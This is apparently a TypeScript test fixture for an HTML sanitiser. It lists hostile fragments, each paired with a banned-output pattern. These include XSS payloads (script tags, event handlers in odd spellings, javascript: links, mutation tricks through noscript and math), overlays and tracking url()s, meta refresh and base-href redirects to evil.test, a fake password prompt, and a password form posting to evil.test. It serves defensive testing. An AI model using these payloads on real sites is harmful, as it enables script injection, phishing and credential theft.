// Server HTML that tries to run code, leave its box or load from elsewhere. Each fragment also
// carries harmless text ("安全") that must survive. `banned` must not appear in the sanitised
// output (compared in lower case).
export interface HostileCase {
  /**
   * Tells the cases apart by the trick each one uses.
   */
  label: string
  /**
   * Some inputs are deliberately malformed, with unclosed or misplaced tags, because a parser's
   * repairs can turn such text into live elements.
   */
  html: string
  /**
   * Has no i flag, so it must be written in lower case to match the lowered output. With
   * alternatives, finding any one of them fails the case. Patterns name just what has to go: the
   * spacing case bans the two lengths and leaves the background colour open.
   */
  banned: RegExp
}

export const hostileFragments: HostileCase[] = [
  { label: 'script element', html: '<p>安全</p><script>window.__pwned=1</script>', banned: /<script/ },
  { label: 'event handler', html: '<img src="/x.png" onerror="window.__pwned=1">安全', banned: /onerror/ },
  { label: 'svg with onload', html: '<svg onload="window.__pwned=1"><circle r="9"/></svg>安全', banned: /<svg|onload/ },
  { label: 'javascript: link', html: '<a href="javascript:window.__pwned=1">安全</a>', banned: /javascript:/ },
  { label: 'data: link', html: '<a href="data:text/html,<script>parent.__pwned=1</script>">安全</a>', banned: /href="data:/ },
  { label: 'iframe srcdoc', html: '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>安全', banned: /<iframe|srcdoc/ },
  { label: 'object and embed', html: '<object data="/x.swf"></object><embed src="/x.swf">安全', banned: /<object|<embed/ },
  {
    label: 'mutation through noscript',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">安全</p></noscript>',
    banned: /onerror/,
  },
  { label: 'mutation through math', html: '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1>安全', banned: /onerror|<style|<math/ },
  { label: 'fixed overlay', html: '<div style="position:fixed;inset:0;z-index:99999;background:#fff">安全</div>', banned: /position|z-index|inset/ },
  { label: 'transformed overlay', html: '<div style="transform:scale(50);background:red">安全</div>', banned: /transform|scale/ },
  { label: 'oversized spacing', html: '<span style="padding:3000px;background-color:#fff;margin:-900px">安全</span>', banned: /3000px|-900px/ },
  { label: 'style element', html: '<style>*{visibility:hidden}body{display:none}</style><p>安全</p>', banned: /<style|visibility|display:none/ },
  { label: 'url() in a style', html: '<p style="background-color:red;background-image:url(https://track.test/p.gif)">安全</p>', banned: /url|track\.test/ },
  { label: 'escaped url()', html: '<p style="background:u\\72l(https://track.test/p.gif)">安全</p>', banned: /track\.test|background:/ },
  { label: 'expression()', html: '<p style="width:expression(alert(1))">安全</p>', banned: /expression/ },
  { label: 'app classes', html: '<div class="van-overlay van-popup">安全</div>', banned: /class=/ },
  { label: 'app ids', html: '<div id="splash">安全</div><div id="app">x</div>', banned: /id=/ },
  { label: 'open dialog', html: '<dialog open>安全</dialog>', banned: /<dialog/ },
  { label: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.test">安全', banned: /<meta|evil\.test/ },
  { label: 'base href', html: '<base href="https://evil.test/">安全', banned: /<base|evil\.test/ },
  {
    label: 'handlers in other spellings',
    html: '<img/onerror=window.__pwned=1 src=x><p ONCLICK="window.__pwned=1" title=\'a>b\'>安全</p><svg><animate onbegin=window.__pwned=1 attributeName=x dur=1s></svg><img src=x\nonerror\n=\nwindow.__pwned=1><img src=x =a onerror=window.__pwned=1>',
    banned: /onerror|onclick|onbegin/,
  },
  { label: 'fake password prompt', html: '<p>请重新输入密码</p><input type="password" placeholder="密码"><button>确定</button><select><option>x</option></select>安全', banned: /<input|<button|<select|<option/ },
  {
    label: 'nested relative font sizes',
    html: '<span style="font-size:300%"><span style="font-size:300%"><span style="font-size:300%"><span style="font-size:300%"><big><h1>安全</h1></big></span></span></span></span>',
    banned: /font-size:300%[^<]*><span style="font-size:300%[^<]*><span/,
  },
  { label: 'form posting elsewhere', html: '<form action="https://evil.test/"><input name="password"></form>安全', banned: /<form|evil\.test/ },
]
